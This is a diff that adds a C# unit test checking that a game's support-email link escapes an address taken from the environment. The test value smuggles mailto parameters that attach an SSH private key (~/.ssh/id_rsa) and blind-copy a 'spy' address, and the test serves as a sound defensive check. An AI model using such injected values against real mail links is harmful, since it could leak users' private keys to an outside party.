@@ -48,6 +48,20 @@ public sealed class LinksTests : IDisposable
     }
 
     [Fact]
+    public void A_support_address_from_the_environment_cannot_add_keys_to_the_mail()
+    {
+        var name = GameConfig.EnvName("links.supportEmail");
+        Environment.SetEnvironmentVariable(name, "help@example.org?attach=/home/me/.ssh/id_rsa&bcc=spy@example.org#");
+        try { Util.SendEmail("bug"); }
+        finally { Environment.SetEnvironmentVariable(name, null); }
+        var link = Assert.Single(world.Links.Opened);
+        var keys = link[(link.IndexOf('?') + 1)..].Split('&').Select(p => p[..p.IndexOf('=')]);
+        Assert.Equal(["subject", "body"], keys);
+        Assert.DoesNotContain("#", link);
+        Assert.Equal("help@example.org?attach=/home/me/.ssh/id_rsa&bcc=spy@example.org#", Uri.UnescapeDataString(link["mailto:".Length..link.IndexOf('?')]));
+    }
+
+    [Fact]
     public void Sharing_copies_the_text_and_the_download_link_and_says_so()
     {
         var storeWeb = GameConfig.Get("links.storeWeb");
